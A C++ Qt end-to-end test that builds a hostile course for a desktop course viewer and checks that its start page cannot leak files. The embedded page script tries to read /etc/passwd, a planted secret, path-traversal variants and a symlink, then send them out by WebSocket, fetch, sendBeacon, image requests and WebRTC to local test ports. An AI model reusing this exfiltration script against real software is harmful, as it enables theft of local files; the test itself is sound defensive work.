// The real program on a course built as an attacker would: its start page,
// without any action of the reader, tries to read files outside the course
// and send them to a port this test listens on. Nothing may arrive, and the
// window stays usable and closes as usual.
#include <QDir>
#include <QFile>
#include <QProcess>
#include <QTcpServer>
#include <QTemporaryDir>
#include <QTest>
#include <QUdpSocket>

#include "program.h"
#include "xwindows.h"

using namespace xwindows;

class HostileCourseEndToEnd : public QObject {
    Q_OBJECT

    QTemporaryDir top;
    QTemporaryDir runtime;
    QTcpServer tcp;
    QUdpSocket udp;

private slots:
    void startPageSendsNothingOut()
    {
        QVERIFY(tcp.listen(QHostAddress::LocalHost));
        QVERIFY(udp.bind(QHostAddress::LocalHost, 0));
        QFile::setPermissions(runtime.path(), QFileDevice::ReadOwner | QFileDevice::WriteOwner | QFileDevice::ExeOwner);

        const QString course = top.filePath(QStringLiteral("curso"));
        QVERIFY(QDir().mkpath(course));
        QVERIFY(QProcess::execute(QStringLiteral("cp"),
                                  {QStringLiteral("-r"), QStringLiteral(TAVENOR_SOURCE_DIR "/course/."), course}) == 0);
        QFile::remove(course + QStringLiteral("/Present.avi"));
        QFile secret(top.filePath(QStringLiteral("secreto.txt")));
        QVERIFY(secret.open(QIODevice::WriteOnly));
        secret.write("SECRETO-4711");
        secret.close();
        QFile::remove(course + QStringLiteral("/doc/fuera.txt"));
        QVERIFY(QFile::link(secret.fileName(), course + QStringLiteral("/doc/fuera.txt")));

        const QByteArray port = QByteArray::number(tcp.serverPort());
        const QByteArray udpPort = QByteArray::number(udp.localPort());
        QFile page(course + QStringLiteral("/doc/present.htm"));
        QVERIFY(page.open(QIODevice::WriteOnly | QIODevice::Truncate));
        page.write("<html><head><title>Curso</title></head><body><script>\n"
                   "function send(what) {\n"
                   "  try { var ws = new WebSocket('ws://127.0.0.1:" + port + "/'); ws.onopen = function () { ws.send(what); }; } catch (e) {}\n"
                   "  try { fetch('http://127.0.0.1:" + port + "/', {method: 'POST', body: what, mode: 'no-cors'}).catch(function(){}); } catch (e) {}\n"
                   "  try { navigator.sendBeacon('http://localhost:" + port + "/b', what); } catch (e) {}\n"
                   "  try { new Image().src = 'http://127.0.0.1:" + port + "/i?' + encodeURIComponent(what); } catch (e) {}\n"
                   "  try { var pc = new RTCPeerConnection({iceServers: [{urls: 'stun:127.0.0.1:" + udpPort + "'}]});\n"
                   "        pc.createDataChannel(what.slice(0, 20)); pc.createOffer().then(function (o) { pc.setLocalDescription(o); }); } catch (e) {}\n"
                   "}\n"
                   "['file:///etc/passwd', 'file://" + secret.fileName().toUtf8() + "', '../../secreto.txt', '..%2f..%2fsecreto.txt',\n"
                   " 'fuera.txt', '/', 'file:///'].forEach(function (a) {\n"
                   "  var x = new XMLHttpRequest();\n"
                   "  try { x.open('GET', a); x.onload = function () { send(x.responseText); }; x.send(); } catch (e) {}\n"
                   "  try { fetch(a).then(function (r) { return r.text(); }).then(send, function(){}); } catch (e) {}\n"
                   "});\n"
                   "send('inicio');\n"
                   "</script></body></html>");
        page.close();

        Program viewer;
        QProcessEnvironment env = QProcessEnvironment::systemEnvironment();
        env.insert(QStringLiteral("XDG_RUNTIME_DIR"), runtime.path());
        env.insert(QStringLiteral("XDG_DATA_HOME"), top.filePath(QStringLiteral("data")));
        env.insert(QStringLiteral("XDG_CACHE_HOME"), top.filePath(QStringLiteral("cache")));
        env.insert(QStringLiteral("QT_QPA_PLATFORM"), QStringLiteral("xcb"));
        viewer.setProcessEnvironment(env);
        viewer.setWorkingDirectory(course);
        viewer.start(QStringLiteral(TAVENOR_EXE), {});
        QVERIFY(viewer.waitForStarted());
        const auto stop = qScopeGuard([&] { viewer.end(); });

        // The start page runs while the missing-video box is up; answer it.
        QString window;
        QVERIFY(QTest::qWaitFor([&] {
            for (const Window &box : windows(viewer.processId(), QStringLiteral("Tavenor")))
                pressKeys(box.id, {QStringLiteral("Return")});
            const QList<Window> main = mainWindows(viewer.processId());
            window = main.isEmpty() ? QString() : main.first().id;
            return !window.isEmpty();
        }, 60000));

        QTest::qWait(4000); // the page has had its time
        QVERIFY2(!tcp.hasPendingConnections(), "the course connected to a local port");
        QVERIFY2(!udp.hasPendingDatagrams(), "the course sent UDP to a local port");

        // Still usable and closable: Alt+C is the "&Cerrar" button.
        pressKeys(window, {QStringLiteral("alt+c")});
        QVERIFY(viewer.waitForFinished(20000));
        QCOMPARE(viewer.exitCodeIgnoringLeakCheckerCrash(), 0);
    }
};

QTEST_GUILESS_MAIN(HostileCourseEndToEnd)
#include "hostile_course_e2e_test.moc"
